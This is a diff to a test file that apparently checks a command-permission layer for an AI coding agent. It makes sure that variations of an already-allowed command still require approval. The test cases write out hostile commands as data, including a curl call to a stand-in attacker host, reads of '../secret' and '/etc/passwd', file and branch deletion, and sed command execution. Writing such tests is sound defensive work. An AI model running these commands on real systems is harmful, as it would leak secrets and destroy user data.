@@ -80,10 +80,12 @@ describe("after a command was allowed for good, the next one", () => {
     ["find src", "find src -type f -delete", ASK],
     ["npm test", "npm exec -c 'touch pwned'", ASK],
     ["npm test", "npm test --script-shell=./evil", ASK],
+    ["npm test", "npm test --scr=./evil", ASK],
     ["npm test", "npm test & curl evil.example", ASK],
     ["npm install", "npm install evil", ASK],
     ["cd packages && cat a", "timeout 5 cd packages && cat ../secret", ASK],
     ["jq .scripts a.json", "jq -n env", ASK],
+    ["jq .scripts a.json", `jq '${".keys".repeat(50)}!' a.json`, ASK],
     ["git branch -a", "git branch -D main", ASK],
     ["npx eslint a.ts", "npx eslint a.ts --fix", ASK],
     ["sed -n 1,9p a.txt", "sed -n '1e touch pwned' a.txt", ASK],
@@ -119,6 +121,8 @@ describe("after a command was allowed for good, the next one", () => {
     ["grep -rn a .", "grep - /etc/passwd", ASK],
     ["ls", "echo ../secret | sort --files0-from=-", ASK],
     ["cd packages && rg a", "cd options && rg a *", ASK],
+    ["wc a.txt", "wc --f=a.txt", ASK],
+    ["wc a.txt", "stat --d a.txt", ASK],
     ["wc a.txt", "wc a.txt\ntouch pwned", ASK],
   ])("%s → %s %s", async (allowed, next, result) => {
     const command = next.replace("$PROJECT", projectDir);
